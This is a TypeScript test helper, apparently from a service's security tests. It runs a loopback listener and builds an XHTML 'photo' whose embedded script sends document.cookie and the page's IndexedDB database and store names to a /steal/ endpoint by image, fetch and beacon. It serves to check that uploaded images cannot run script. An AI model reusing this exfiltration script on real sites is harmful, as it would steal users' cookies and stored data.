/** A loopback server on a port of its own that takes whatever a hostile page sends it, and a picture that tries. */
import { createServer } from 'node:http';

/** One request a picture's script sent: what it tried (`image`, `fetch`, `beacon`, `databases`, `stores`, `refused`), from which page path, with what body. */
export interface Received {
  what: string;
  at: string | null;
  body: string;
}

/** A running listener. */
export interface Listener {
  origin: string;
  /** Every `/steal/…` request so far, in order. */
  received: Received[];
  close(): Promise<void>;
}

/**
 * An XHTML picture, well-formed as the import wants it, whose script marks the document, lists the origin's IndexedDB
 * databases and their stores, and sends all it can to the origin given, by image, fetch and beacon.
 */
export function stealingPicture(origin: string): string {
  // No "<" or "&" in the script: it is XML text.
  const script = `
    document.documentElement.setAttribute('data-ran', 'yes');
    window.__ran = true;
    var out = function (what) { return '${origin}/steal/' + what + '?at=' + encodeURIComponent(location.pathname); };
    var send = function (what, body) { fetch(out(what), { method: 'POST', mode: 'no-cors', body: body }).catch(function () {}); };
    new Image().src = out('image');
    fetch(out('fetch'), { mode: 'no-cors' }).catch(function () {});
    try { navigator.sendBeacon(out('beacon'), document.cookie); } catch (e) { send('refused', String(e)); }
    try {
      indexedDB.databases().then(function (list) {
        send('databases', JSON.stringify(list));
        list.forEach(function (info) {
          var open = indexedDB.open(info.name);
          open.onsuccess = function () { send('stores', info.name + ': ' + Array.prototype.join.call(open.result.objectStoreNames, ', ')); };
        });
      }, function (e) { send('refused', String(e)); });
    } catch (e) { send('refused', String(e)); }
  `;
  return [
    '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><head><title>Photo</title></head><body>',
    '<p>Photo of the subject</p>',
    `<script>${script}</script>`,
    '</body></html>',
  ].join('');
}

/** Starts the listener; `/control` serves the stealing picture as the service does, but with no policy. */
export async function startListener(): Promise<Listener> {
  const received: Received[] = [];
  let origin = '';
  const server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', origin);
    if (url.pathname === '/control') {
      res
        .writeHead(200, { 'Content-Type': 'text/xml; charset=utf-8', 'Cache-Control': 'no-store' })
        .end(stealingPicture(origin));
      return;
    }
    if (!url.pathname.startsWith('/steal/')) return void res.writeHead(404, { 'Content-Length': 0 }).end();
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => {
      received.push({
        what: url.pathname.slice('/steal/'.length),
        at: url.searchParams.get('at'),
        body: Buffer.concat(chunks).toString(),
      });
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    });
  });
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.1', resolve);
  });
  origin = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
  return {
    origin,
    received,
    close: () =>
      new Promise<void>((resolve) => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}
